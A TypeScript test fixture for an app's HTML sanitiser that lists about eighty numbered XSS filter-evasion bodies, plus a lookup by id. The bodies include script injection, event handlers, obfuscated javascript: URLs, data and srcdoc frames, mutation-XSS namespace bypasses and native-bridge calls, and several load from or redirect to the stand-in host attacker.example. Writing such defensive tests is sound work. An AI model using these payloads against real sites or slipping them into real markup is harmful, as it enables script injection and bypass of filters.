/*
 * Builds a numbered set of test bodies for the HTML sanitiser and finds one by its number. Name
 * and markup pairs are written out by hand, with the shared origins and the media prefix filled in
 * by template strings as the module loads. One pass over the pairs then turns each position into
 * an id, and the lookup reverses that sum to get back to the position. The list and the lookup
 * therefore depend on the same base and the same order, and nothing changes after loading.
 */
import { EMBED_ORIGIN, MEDIA_MARK } from "./articles";

/**
 * Bodies that try to run script, leave the app or load from elsewhere, from the public lore of XSS filter
 * evasion. Each one calls alert, confirm, prompt, print, window.open or the native bridge, or loads from
 * HOSTILE_ORIGIN, only if the app lets it through; a sound sanitiser leaves text and harmless markup.
 * The test service answers each as an article record (`hostileArticles`), ids from HOSTILE_ID_BASE + 1.
 */
export interface HostileBody {
  /**
   * Derived from the entry's position and not stored beside the markup, so it holds only as long
   * as the entries before it stay in place. A test that quotes an id needs checking after an
   * insertion or removal further up.
   */
  id: number;
  /**
   * A label for people, useful when reporting which body failed. Nothing enforces that names
   * differ, and the lookup goes by id alone.
   */
  name: string;
  /**
   * Raw markup, neither escaped nor balanced. Some bodies end inside a tag or a quoted attribute:
   * after "unclosed attribute", for example, the double quote is still open, so text appended
   * directly would be read as part of the `href`. Keep a body as a value of its own instead of
   * joining it into other markup before it is parsed.
   */
  html: string;
}

/** Reserved for examples, so never anyone's: any request to it is a body that got through. */
export const HOSTILE_ORIGIN = "https://attacker.example";
/**
 * The base itself is not an id: the first body is 1_000_001. `hostileBody` answers undefined for
 * this number and anything below it, so lower ids stay free for other records. Changing the base
 * moves every id at once, and the lookup follows because it subtracts the same constant.
 */
export const HOSTILE_ID_BASE = 1_000_000;

/**
 * Already includes the https scheme, so it can't serve the entries that need another one. The
 * http, ftp and protocol-relative frames spell the host out instead, and a change to
 * HOSTILE_ORIGIN has to be repeated in those strings by hand.
 */
const A = HOSTILE_ORIGIN;
/**
 * Goes before a slash and a file name where a body needs ordinary media. This matters most for
 * "img onload" and "media load events": their handlers fire only when the file really loads, so if
 * the prefix led nowhere those entries would pass without testing anything. The `onerror` entries
 * use `src="x"` for the opposite reason, as they need the load to fail.
 */
const M = MEDIA_MARK;
/**
 * Gives frames an ordinary source, so that what is tested is the other attribute: `onload`,
 * `srcdoc` or `sandbox`. In "srcdoc beside an https src" the browser shows `srcdoc` and ignores
 * `src`, so checking the address alone would not be enough.
 */
const E = EMBED_ORIGIN;

/**
 * Order matters because positions become ids: add new entries at the end to keep existing ids.
 * Broken tags, odd spacing and character entities are the point of many entries, so tidying or
 * reformatting the strings would change what they test. Many calls pass their own label, such as
 * 'img-onload', so a dialog that appears points to its entry. The `btoa` calls run while the
 * module loads and throw on characters above U+00FF, which would make the import itself fail; keep
 * their input within Latin-1. "deep nesting" comes to 4404 characters: 400 × 5 for opening tags, 4
 * for the word, 400 × 6 for closing tags.
 */
const PAYLOADS: readonly (readonly [name: string, html: string])[] = [
  // script elements
  ["script element", `<p>before</p><script>alert('script')</script><p>after</p>`],
  ["external script", `<script src="${A}/x.js"></script><p>text</p>`],
  ["script split by a script", `<scr<script>ipt>alert('split')</scr</script>ipt>`],
  ["doubled angle bracket", `<<script>alert('double-angle');//<</script>`],
  ["script in svg", `<svg><script>alert('svg-script')</script></svg>`],
  ["svg script by href", `<svg><script href="data:,alert('svg-script-href')"></script></svg>`],

  // handlers that fire on their own
  ["img onerror", `<img src="x" onerror="alert('img-onerror')">`],
  ["img onload", `<img src="${M}/article1.jpg" onload="confirm('img-onload')">`],
  ["svg onload", `<svg onload="print()"><circle r="5"></circle></svg>`],
  ["body onload", `<body onload="alert('body-onload')"><p>body</p></body>`],
  ["details ontoggle", `<details open ontoggle="prompt('details')"><summary>open</summary>inside</details>`],
  [
    "autofocus handlers",
    `<input autofocus onfocus="alert('input-focus')">` +
      `<textarea autofocus onfocusin="alert('textarea-focus')"></textarea>` +
      `<div tabindex="0" autofocus onfocus="alert('div-focus')">focus</div>`,
  ],
  [
    "media onerror",
    `<video src="x" onerror="alert('video')"></video><audio src="x" onerror="alert('audio')"></audio>` +
      `<video><source src="x" onerror="alert('source')"></video>`,
  ],
  [
    "media load events",
    `<video controls src="${M}/clip.webm" onloadstart="alert('loadstart')" onloadedmetadata="alert('meta')"></video>`,
  ],
  [
    "svg animate onbegin",
    `<svg><animate onbegin="alert('onbegin')" attributeName="x" dur="1s"></animate></svg>`,
  ],
  ["marquee onstart", `<marquee onstart="alert('marquee')">moving</marquee>`],
  ["style onload", `<style onload="alert('style-onload')"></style><p>text</p>`],
  ["iframe onload", `<iframe src="${E}/frame" onload="alert('iframe-onload')"></iframe>`],

  // handlers that wait for the reader
  [
    "handlers on tapped elements",
    `<p onclick="alert('click')" onpointerdown="alert('pointer')" ontouchstart="alert('touch')">tap me</p>` +
      `<a href="#" onclick="alert('a-click')">tap this link</a><button onclick="alert('button')">press</button>` +
      `<img src="${M}/article2.jpg" onmouseover="alert('over')" alt="picture">`,
  ],
  ["custom element handler", `<x-card onclick="alert('custom')">custom element</x-card>`],
  [
    "form events",
    `<form onsubmit="alert('submit')"><input name="q" oninput="alert('input')"><button>send</button></form>`,
  ],

  // javascript: and other schemes in every URL attribute
  ["a href javascript", `<a href="javascript:alert('href')">link</a>`],
  [
    "obfuscated javascript hrefs",
    `<a href="JaVaScRiPt:alert('case')">1</a> <a href="jav&#x09;ascript:alert('tab')">2</a> ` +
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert('entities')">3</a> ` +
      `<a href=" &#14; javascript:alert('leading')">4</a> <a href="javascript&colon;alert('colon')">5</a> ` +
      `<a href="java&#0000115;cript:alert('padded')">6</a>`,
  ],
  ["vbscript href", `<a href="vbscript:msgbox('vb')">vb</a>`],
  [
    "data html href",
    `<a href="data:text/html;base64,${btoa("<script>alert('data-href')</script>")}">data</a>`,
  ],
  [
    "area href",
    `<map name="m"><area shape="rect" coords="0,0,400,400" href="javascript:alert('area')"></map>` +
      `<img src="${M}/article2.jpg" usemap="#m" alt="map">`,
  ],
  ["form action", `<form action="javascript:alert('action')"><button type="submit">send</button></form>`],
  [
    "formaction",
    `<form><button formaction="javascript:alert('formaction')">send</button>` +
      `<input type="submit" formaction="javascript:alert('input-formaction')"></form>`,
  ],
  ["iframe javascript src", `<iframe src="javascript:alert('iframe-src')"></iframe>`],
  ["img javascript src", `<img src="javascript:alert('img-src')" alt="x">`],
  [
    "srcset",
    `<img src="${M}/article3.jpg" srcset="javascript:alert('srcset') 1x, ${M}/article4.jpg 2x" alt="a">` +
      `<picture><source srcset="javascript:alert('picture')"><img src="${M}/article5.jpg" alt="b"></picture>`,
  ],
  ["poster", `<video controls poster="javascript:alert('poster')" src="${M}/clip.webm"></video>`],
  [
    "xlink:href",
    `<svg xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="javascript:alert('xlink')">` +
      `<text x="10" y="20">tap</text></a></svg>`,
  ],
  [
    "svg href",
    `<svg><a href="javascript:alert('svg-href')"><text x="10" y="20">tap</text></a>` +
      `<image href="javascript:alert('svg-image')" width="10" height="10"></image></svg>`,
  ],
  [
    "svg animated href",
    `<svg><a><animate attributeName="href" values="javascript:alert('animate-href')"></animate>` +
      `<text x="10" y="20">tap</text></a></svg>`,
  ],
  [
    "svg use of a data document",
    `<svg><use href="data:image/svg+xml;base64,${btoa(
      `<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="alert('use')"/></svg>`,
    )}#x"></use></svg>`,
  ],
  ["math href", `<math href="javascript:alert('math')"><mi>x</mi></math>`],
  [
    "cite and background",
    `<blockquote cite="javascript:alert('cite')">quote</blockquote>` +
      `<table background="javascript:alert('background')"><tr><td>cell</td></tr></table>`,
  ],
  [
    "object and embed",
    `<object data="javascript:alert('object')"></object><embed src="javascript:alert('embed')">`,
  ],
  [
    "link elements",
    `<link rel="stylesheet" href="${A}/x.css"><link rel="preload" as="script" href="${A}/x.js"><p>text</p>`,
  ],

  // data:text/html and srcdoc frames
  ["data html frame", `<iframe src="data:text/html,<script>parent.alert('data-frame')</script>"></iframe>`],
  [
    "data html frame in base64",
    `<iframe src="data:text/html;base64,${btoa("<script>top.alert('data-frame-b64')</script>")}"></iframe>`,
  ],
  [
    "data documents in object and embed",
    `<object data="data:text/html,<script>alert('object-data')</script>"></object>` +
      `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
  ],
  ["srcdoc frame", `<iframe srcdoc="<script>parent.alert('srcdoc')</script>"></iframe>`],
  [
    "srcdoc frame in entities",
    `<iframe srcdoc="&lt;img src=x onerror=parent.alert('srcdoc-entity')&gt;"></iframe>`,
  ],
  [
    "srcdoc beside an https src",
    `<iframe src="${E}/frame" srcdoc="<script>parent.alert('srcdoc-wins')</script>"></iframe>`,
  ],
  [
    "svg foreignObject",
    `<svg><foreignObject width="100" height="50"><iframe srcdoc="<script>parent.alert('fo')</script>"></iframe>` +
      `<img src="x" onerror="alert('fo-img')"></foreignObject></svg>`,
  ],
  [
    "svg picture in a data address",
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'><circle r='5'/></svg>" alt="svg">`,
  ],

  // namespace confusion (published sanitiser bypasses)
  ["svg style", `<svg><style><img src="x" onerror="alert('svg-style')"></style></svg>`],
  ["svg p style", `<svg></p><style><a id="</style><img src=1 onerror=alert('svg-p')>">`],
  [
    "form math mglyph",
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert('mglyph')>`,
  ],
  [
    "math mtext table mglyph",
    `<math><mtext><table><mglyph><style><!--</style>` +
      `<img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert('mxss')&gt;">`,
  ],
  [
    "math annotation-xml",
    `<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert('annotation')></style></annotation-xml></math>`,
  ],
  ["svg title", `<svg><title><img src=x onerror=alert('svg-title')></title></svg>`],

  // noscript, template and raw text mutations
  ["noscript title", `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></noscript>`],
  [
    "template",
    `<template><img src=x onerror=alert('template')></template><template><script>alert('template-script')</script></template><p>text</p>`,
  ],
  [
    "raw text elements",
    `<noembed><img title="</noembed><img src=x onerror=alert('noembed')>"></noembed>` +
      `<noframes><img title="</noframes><img src=x onerror=alert('noframes')>"></noframes>` +
      `<textarea><img title="</textarea><img src=x onerror=alert('textarea')>"></textarea>` +
      `<xmp><img title="</xmp><img src=x onerror=alert('xmp')>"></xmp>` +
      `<iframe><img title="</iframe><img src=x onerror=alert('iframe-text')>"></iframe>`,
  ],

  // base, meta and style
  ["base href", `<base href="${A}/"><img src="pixel.png" alt="relative"><a href="page">relative link</a>`],
  ["base javascript", `<base href="javascript:alert('base')//"><a href="x">x</a>`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=${A}/refresh"><p>text</p>`],
  [
    "meta refresh javascript",
    `<meta http-equiv="refresh" content="0;url=javascript:alert('meta')"><p>text</p>`,
  ],
  ["style import", `<style>@import url("${A}/import.css");</style><p>styled</p>`],
  ["style url", `<style>body{background:url("${A}/bg.png")}</style><p>styled</p>`],
  ["style expression", `<style>p{width:expression(alert('expression'))}</style><p>styled</p>`],
  ["style hiding the page", `<style>*{display:none !important}</style><p>text</p>`],
  [
    "css url javascript",
    `<p style="background-image:url(javascript:alert('css-url'))">styled</p>` +
      `<div style="background:url('javascript:alert(1)');behavior:url(#default#time2)">old engines</div>`,
  ],
  [
    "fixed overlay",
    `<div style="position:fixed;inset:0;z-index:2147483647;background:#000;color:#fff">the whole screen</div>`,
  ],

  // frames that are not https
  ["http frame", `<iframe src="http://attacker.example/frame"></iframe>`],
  ["protocol-relative frame", `<iframe src="//attacker.example/frame"></iframe>`],
  ["relative frame of the app", `<iframe src="/"></iframe><iframe src="index.html"></iframe>`],
  [
    "nested frames",
    `<iframe src="${E}/outer"><iframe src="http://attacker.example/inner"></iframe></iframe>` +
      `<div><iframe src="ftp://attacker.example/frame"></iframe></div>`,
  ],
  [
    "frame asking for more",
    `<iframe src="${E}/frame" sandbox="allow-scripts allow-same-origin allow-top-navigation allow-popups" ` +
      `allow="camera; microphone; geolocation" name="_top"></iframe>`,
  ],

  // broken markup
  ["unclosed img", `<img src=x onerror=alert('unclosed')//`],
  ["unclosed attribute", `<a href="javascript:alert('unclosed-attr')>text`],
  [
    "comment tricks",
    `<!--><img src=x onerror=alert('comment')>--><!-- --!><img src=x onerror=alert('comment2')> -->`,
  ],
  ["cdata", `<![CDATA[><img src=x onerror=alert('cdata')>]]>`],
  ["processing instruction", `<? foo="><script>alert('pi')</script>">`],
  ["quote confusion", `<img """><script>alert('quotes')</script>">`],
  ["stray closing tags", `</p></div></body></html><script>alert('end')</script><p>after the end`],
  ["unclosed blocks", `<p>unclosed <b>bold <i>italic <table><tr><td>cell`],
  ["eval by attributes", `<img src=x:alert(alt) onerror=eval(src) alt=0>`],
  ["deep nesting", `${"<div>".repeat(400)}deep${"</div>".repeat(400)}`],

  // the app's own powers
  [
    "native bridge",
    `<img src=x onerror="androidBridge.postMessage('{}')"><img src=x onerror="Capacitor.Plugins.App.exitApp()">`,
  ],
  ["window open", `<img src=x onerror="window.open('${A}/popup')">`],
  ["link to the top", `<a href="${A}/" target="_top">leave the app</a>`],
  [
    "dom clobbering",
    `<img name="getElementById"><form name="body"></form><a id="location" href="${A}/">x</a>` +
      `<img id="Capacitor"><form id="androidBridge"></form><p>text</p>`,
  ],
];

/**
 * Runs once at load. Index 0, "script element", gets 1_000_000 + 0 + 1 = 1_000_001, the next entry
 * 1_000_002, and so on without gaps. The lookup relies on this, so don't sort or filter the
 * result. If the first body were dropped after numbering, asking for 1_000_002 would read index 1,
 * find 1_000_003 there and return undefined.
 */
export const HOSTILE_BODIES: readonly HostileBody[] = PAYLOADS.map(([name, html], i) => ({
  id: HOSTILE_ID_BASE + i + 1,
  name,
  html,
}));

/**
 * Goes straight to the position by arithmetic instead of searching, and answers undefined for an
 * unknown id instead of throwing, so a caller can try it with any number and must handle the miss.
 */
export function hostileBody(id: number): HostileBody | undefined {
  // For 1_000_003 this gives index 2, the third body. The base gives -1, an id past the end gives
  // an index beyond the last body, and a fraction or NaN matches no element; each of these reads
  // undefined without an error.
  const body = HOSTILE_BODIES[id - HOSTILE_ID_BASE - 1];
  // The `?.` covers a missing body. The strict comparison also turns away a numeric string that
  // got past the type checker: subtraction would convert "1000001" to index 0 and find a body, but
  // its numeric id is not strictly equal to the string, so the result is undefined.
  return body?.id === id ? body : undefined;
}
